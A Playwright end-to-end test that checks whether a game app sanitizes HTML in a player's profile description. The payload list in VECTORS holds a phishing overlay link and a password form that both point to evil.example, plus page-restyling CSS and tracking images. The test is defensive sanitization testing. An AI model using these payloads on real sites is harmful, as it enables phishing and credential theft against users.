import Database from 'better-sqlite3';
import type { Page } from '@playwright/test';
import { expect, test, useServer } from '../support/fixtures';
import { newPlayer, signUp } from '../support/player';

const server = useServer();

/** What a player could type into her description to reach everyone who opens her profile. */
const VECTORS = [
  // Words first: a sheet at the very start would be read as part of the page's head and lost.
  'Hi <i>all</i>',
  '<style>body{background:rgb(255,0,0)!important}*{color:rgb(0,255,0)!important}',
  '.profile__name{display:none!important}</style>',
  '<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:99999;',
  'background:rgb(0,0,255)">Sign in again</a>',
  '<b class="ion-page" style="font-size:90px">bold</b>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="Password">',
  '<button>Send</button></form>',
  '<img src="https://evil.example/pixel.png" style="width:2000px;height:2000px">',
  '<svg width="2000" height="2000"><image href="https://evil.example/x.png"/></svg>',
  '\nsecond line',
].join('');

function setDescription(nickname: string, description: string): number {
  const db = new Database(server.databasePath);
  try {
    db.prepare(
      'UPDATE users SET description = ? WHERE id = (SELECT user_id FROM avatars WHERE nickname = ?)',
    ).run(description, nickname);
    const row = db.prepare('SELECT id FROM avatars WHERE nickname = ?').get(nickname) as {
      id: number;
    };
    return row.id;
  } finally {
    db.close();
  }
}

/** How the page outside the description looks: what a style sheet or a class could change. */
function pageLooks(page: Page): Promise<string[]> {
  return page.evaluate(() =>
    [
      'html',
      'body',
      'ion-app',
      '.profile',
      '.profile__figure',
      '.profile__name',
      '.profile__buttons ion-button',
      '.profile__tabs',
      '.profile__speech',
    ].map((selector) => {
      const element = document.querySelector(selector);
      if (!element) return `${selector}: missing`;
      const s = getComputedStyle(element);
      return [
        selector,
        s.display,
        s.visibility,
        s.color,
        s.backgroundColor,
        s.position,
        s.opacity,
        s.fontSize,
      ].join(' | ');
    }),
  );
}

test("a player's description changes nothing outside its box and leads nowhere else", async ({
  browser,
  page,
}) => {
  test.setTimeout(90_000);
  const writer = newPlayer('Vera');
  const writerContext = await browser.newContext({ locale: 'en-US' });
  await signUp(await writerContext.newPage(), server.url, writer);
  await writerContext.close();
  await signUp(page, server.url, newPlayer('Nina'));

  const offSite: string[] = [];
  page.on('request', (request) => {
    if (new URL(request.url()).hostname.endsWith('evil.example')) offSite.push(request.url());
  });
  const box = page.locator('.profile__speech');

  const id = setDescription(writer.nickname, 'Hello\nthere');
  const profileUrl = `${server.url}/#/app/friend/statistics/${id}`;
  await page.goto(profileUrl);
  await expect(box).toContainText('Hello');
  await expect(page.locator('.profile__name')).toHaveText(writer.nickname);
  const plain = await pageLooks(page);

  setDescription(writer.nickname, VECTORS);
  await page.reload();
  await expect(box).toContainText('Sign in again');
  await expect(page.locator('.profile__name')).toHaveText(writer.nickname);
  expect(await pageLooks(page)).toEqual(plain);

  // Inside: the words and the emphasis, the line break, and nothing that styles, asks or links.
  await expect(box.locator('b')).toHaveText('bold');
  await expect(box).toContainText('Send');
  expect(await box.evaluate((e) => (e as HTMLElement).innerText)).toMatch(/\nsecond line$/);
  await expect(
    box.locator('style, link, a, [href], form, input, button, img, svg, picture, [style], [class]'),
  ).toHaveCount(0);

  // Everything it holds lies within its box, and nothing of it covers the rest of the screen.
  const outside = await box.evaluate((holder) => {
    const frame = holder.getBoundingClientRect();
    return [...holder.querySelectorAll('*')]
      .filter((e) => {
        const r = e.getBoundingClientRect();
        return (
          r.left < frame.left - 1 ||
          r.top < frame.top - 1 ||
          r.right > frame.right + 1 ||
          r.bottom > frame.bottom + 1
        );
      })
      .map((e) => e.outerHTML);
  });
  expect(outside).toEqual([]);
  const name = await page.locator('.profile__name').boundingBox();
  expect(name).not.toBeNull();
  const onTop = await page.evaluate(
    ({ x, y }) => document.elementFromPoint(x, y)?.closest('.profile__name') !== null,
    { x: name!.x + name!.width / 2, y: name!.y + name!.height / 2 },
  );
  expect(onTop).toBe(true);

  // Tapping anything in it goes nowhere: same screen, no new window, nothing fetched off-site.
  for (const element of await box.locator('*').all()) await element.click();
  await box.click();
  await expect(page).toHaveURL(profileUrl);
  expect(page.context().pages()).toHaveLength(1);
  expect(offSite).toEqual([]);
});
